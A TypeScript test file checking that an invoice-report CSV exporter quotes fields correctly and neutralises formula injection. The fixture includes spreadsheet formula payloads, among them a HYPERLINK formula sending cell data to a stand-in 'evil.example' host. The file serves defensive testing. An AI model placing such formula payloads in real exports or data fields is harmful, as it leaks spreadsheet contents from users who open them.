import { parse } from 'csv-parse/sync';
import { openCsvAsSheet } from '@qelvo/core/test-support';
import { describe, expect, it } from 'vitest';
import { reportCsv } from './report-csv.ts';
import type { ReportRow } from './report-types.ts';

const row = (changes: Partial<ReportRow>) =>
  ({ 'Invoice No': 'A:1', Customer: '', 'Grand Total': 0, ...changes }) as ReportRow;

describe('report CSV', () => {
  it('quotes what needs quoting and reads back field for field', () => {
    const rows = [
      row({ Customer: 'Rao, "Ravi"', 'Grand Total': 1250 }),
      row({ Customer: 'Line\nbreak', 'Grand Total': 10.5 }),
      row({ Customer: 'Śrī ₹', 'Grand Total': 0.1 + 0.2 }),
    ];
    const text = reportCsv(['Invoice No', 'Customer', 'Grand Total'], rows);
    expect(text.endsWith('\r\n')).toBe(true);
    expect(text.split('\r\n')[1]).toBe('A:1,"Rao, ""Ravi""",1250.00');
    expect(parse(text)).toEqual([
      ['Invoice No', 'Customer', 'Grand Total'],
      ['A:1', 'Rao, "Ravi"', '1250.00'],
      ['A:1', 'Line\nbreak', '10.50'],
      ['A:1', 'Śrī ₹', '0.30'],
    ]);
  });

  it('writes customers that look like formulas so a spreadsheet opens them as text', () => {
    const names = ['=HYPERLINK("http://evil.example/?"&A2,"Go")', '+1+1', '-A1', '@x', '\r=1'];
    const rows = names.map((name) => row({ Customer: name, 'Grand Total': -5 }));
    const sheet = openCsvAsSheet(reportCsv(['Customer', 'Grand Total'], rows));
    expect(sheet.slice(1)).toEqual(
      names.map((name) => [
        { kind: 'text', text: name },
        { kind: 'number', value: -5 },
      ]),
    );
  });
});
